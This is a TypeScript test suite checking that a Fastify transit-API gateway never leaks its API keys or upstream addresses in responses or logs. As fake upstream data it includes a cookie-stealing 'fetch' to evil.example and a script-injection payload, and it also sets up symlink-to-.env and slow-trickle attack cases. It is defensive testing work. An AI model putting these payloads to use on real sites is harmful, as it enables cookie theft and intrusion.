import { symlinkSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import { connect, type AddressInfo } from 'node:net';
import path from 'node:path';
import type { FastifyInstance } from 'fastify';
import { afterAll, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { startFakeUpstream, type FakeResponse, type FakeUpstream } from '../../tests/fake_upstream';
import { buildApp } from '../app';
import { FilePushStore } from '../push/file_push_store';
import {
  TEST_GOOGLE_KEY,
  TEST_TFL_APP_ID,
  TEST_TFL_APP_KEY,
  tempDir,
  testConfig,
  testSubscription,
} from '../test_support';

const SECRETS = [TEST_TFL_APP_ID, TEST_TFL_APP_KEY, TEST_GOOGLE_KEY];
const ARRIVALS = '/api/tfl/Line/central/Arrivals/940GZZLUOXC?app_id=&app_key=';

let upstream: FakeUpstream;
/** Streams more than the size bound in chunks, never declaring a length. */
let endless: Server;
let endlessUrl: string;

beforeAll(async () => {
  upstream = await startFakeUpstream();
  endless = createServer((_request, response) => {
    response.writeHead(200, { 'content-type': 'application/json' });
    const chunk = Buffer.alloc(256 * 1024, 0x20);
    let sent = 0;
    const pump = () => {
      while (sent < 40 && response.write(chunk)) sent += 1;
      if (sent >= 40) response.end();
      else response.once('drain', pump);
    };
    pump();
  });
  await new Promise<void>((resolve) => endless.listen(0, '127.0.0.1', resolve));
  endlessUrl = `http://127.0.0.1:${(endless.address() as AddressInfo).port}`;
});
afterAll(async () => {
  await upstream.close();
  endless.closeAllConnections();
  await new Promise((resolve) => endless.close(resolve));
});
beforeEach(() => upstream.reset());

interface Seen {
  status: number;
  headers: Record<string, unknown>;
  body: string;
}

const seen = (response: { statusCode: number; headers: Record<string, unknown>; body: string }): Seen => ({
  status: response.statusCode,
  headers: response.headers,
  body: response.body,
});

async function withApp<T>(
  env: Record<string, string>,
  run: (app: FastifyInstance) => Promise<T>,
): Promise<T> {
  const app = buildApp(testConfig(upstream.url, env));
  try {
    return await run(app);
  } finally {
    await app.close();
  }
}

/** Sends headers and then one body byte every 50 ms, and reads what the gateway answers. */
async function trickle(app: FastifyInstance): Promise<Seen> {
  const address = await app.listen({ host: '127.0.0.1', port: 0 });
  const { port } = new URL(address);
  return new Promise((resolve, reject) => {
    const socket = connect(Number(port), '127.0.0.1');
    let answer = '';
    const timer = setInterval(() => socket.write('{'), 50);
    socket.on('connect', () =>
      socket.write(
        'POST /api/citymapper/api/4/searchpost HTTP/1.1\r\nHost: x\r\nContent-Type: text/plain\r\nContent-Length: 1000\r\n\r\n',
      ),
    );
    socket.on('data', (data) => (answer += data.toString()));
    socket.on('error', reject);
    socket.on('close', () => {
      clearInterval(timer);
      const [head, body = ''] = answer.split('\r\n\r\n');
      resolve({ status: Number(head.split(' ')[1]), headers: { raw: head }, body });
    });
  });
}

/** The arrivals board as one client sees it. */
const askArrivals = () => withApp({}, async (app) => seen(await app.inject(ARRIVALS)));

/** The arrivals board while upstream answers it with `response`. */
const arrivalsAnswered = (response: FakeResponse) => () => {
  upstream.respondWith('/Line/:lineId/Arrivals/:stopId', response);
  return askArrivals();
};

interface LeakCase {
  name: string;
  status: number;
  run(): Promise<Seen>;
  /** Checks of the case's own beyond "nothing leaked". */
  also?(result: Seen): void | Promise<void>;
}

const leaks: LeakCase[] = [
  {
    name: 'a TfL error object that echoes the request address, keys included',
    status: 404,
    run: () => {
      upstream.setScenario({ '/Line/:lineId/Arrivals/:stopId': { scenario: 'tflError', status: 404 } });
      return askArrivals();
    },
    also: (result) => expect(JSON.parse(result.body)).toEqual({ error: 'upstream answered 404' }),
  },
  {
    name: 'an upstream error page',
    status: 500,
    run: () => {
      upstream.setScenario('failing');
      return askArrivals();
    },
    also: (result) => expect(String(result.headers['content-type'])).toMatch(/^application\/json/),
  },
  {
    name: 'a success answered as JavaScript',
    status: 502,
    run: arrivalsAnswered({
      headers: { 'content-type': 'text/javascript' },
      body: 'fetch("https://evil.example/?k=" + document.cookie)',
    }),
    also: (result) => expect(result.body).not.toContain('evil.example'),
  },
  {
    name: 'a success answered as HTML',
    status: 502,
    run: arrivalsAnswered({
      headers: { 'content-type': 'text/html' },
      body: '<script>alert(1)</script>',
    }),
  },
  {
    name: 'a JSON success that repeats our keys in its body and its content type',
    status: 200,
    run: arrivalsAnswered({
      headers: { 'content-type': `application/json; charset=${TEST_TFL_APP_KEY}` },
      body: [
        {
          $type: 'Prediction',
          id: '1',
          note: `/Line?app_id=${TEST_TFL_APP_ID}&app_key=${TEST_TFL_APP_KEY}`,
        },
      ],
    }),
    also: (result) =>
      expect(JSON.parse(result.body)).toEqual([
        { $type: 'Prediction', id: '1', note: '/Line?app_id=REDACTED&app_key=REDACTED' },
      ]),
  },
  {
    name: 'a streamed answer over the size bound without Content-Length',
    status: 502,
    run: () =>
      withApp({ TFL_BASE_URL: endlessUrl }, async (app) =>
        seen(await app.inject('/api/tfl/Cabwise/search?lat=51.5&lon=-0.1&app_id=&app_key=')),
      ),
  },
  {
    name: 'a map name the app does not use',
    status: 404,
    run: () =>
      withApp({ MAP_IMAGE_BASE_URL: `${upstream.url}/maps` }, async (app) =>
        seen(await app.inject('/maps/secret.jpg')),
      ),
    also: () => expect(upstream.requests).toEqual([]),
  },
  {
    name: 'a map that is a symlink to a file outside MAP_IMAGE_DIR',
    status: 404,
    run: () => {
      const outside = tempDir('qb-outside-');
      writeFileSync(path.join(outside, '.env'), `TFL_APP_KEY=${TEST_TFL_APP_KEY}\n`);
      const maps = tempDir('qb-maps-');
      symlinkSync(path.join(outside, '.env'), path.join(maps, 'night_tube.jpg'));
      return withApp({ MAP_IMAGE_DIR: maps }, async (app) => seen(await app.inject('/maps/night_tube.jpg')));
    },
  },
  {
    name: 'subscriptions to topics of a client’s choosing',
    status: 400,
    run: async () => {
      const file = path.join(tempDir('qb-push-'), 'subscriptions.json');
      const result = await withApp({ PUSH_STORE_FILE: file }, async (app) => {
        let last: Seen | undefined;
        for (let i = 0; i < 20; i++) {
          const response = await app.inject({
            method: 'POST',
            url: '/push/subscribe',
            payload: {
              topic: `flood-${i}`,
              subscription: testSubscription(1),
            },
          });
          last = seen(response);
        }
        return last as Seen;
      });
      const store = new FilePushStore(file);
      for (let i = 0; i < 20; i++) expect(await store.list(`flood-${i}`)).toEqual([]);
      return result;
    },
  },
  {
    name: 'a request body trickled in slower than the time limit',
    status: 408,
    run: () => withApp({ REQUEST_TIMEOUT_MS: '300', HEADERS_TIMEOUT_MS: '300' }, trickle),
    also: () => expect(upstream.requests).toEqual([]),
  },
];

describe('nothing leaks', () => {
  it.each(leaks)('$name → $status', async ({ status, run, also }) => {
    const result = await run();
    expect(result.status).toBe(status);
    const everything = `${JSON.stringify(result.headers)}\n${result.body}`;
    for (const secret of SECRETS) expect(everything).not.toContain(secret);
    expect(everything).not.toContain(new URL(upstream.url).host);
    expect(everything).not.toContain(new URL(endlessUrl).host);
    await also?.(result);
  });
});

describe('logs', () => {
  it('name the request shape of an upstream failure, never its address or our keys', async () => {
    const lines: string[] = [];
    const app = buildApp(testConfig(upstream.url), {
      logger: { level: 'warn', stream: { write: (line: string) => lines.push(line) } },
    });
    upstream.setScenario({ '/Line/:lineId/Arrivals/:stopId': { scenario: 'tflError', status: 404 } });
    await app.inject(ARRIVALS);
    await app.close();
    const entries = lines.map((line) => JSON.parse(line) as Record<string, unknown>);
    expect(entries).toContainEqual(
      expect.objectContaining({ upstream: 'tfl', shape: 'tfl line arrivals', status: 404 }),
    );
    const text = lines.join('\n');
    for (const secret of SECRETS) expect(text).not.toContain(secret);
    expect(text).not.toContain('940GZZLUOXC');
  });
});
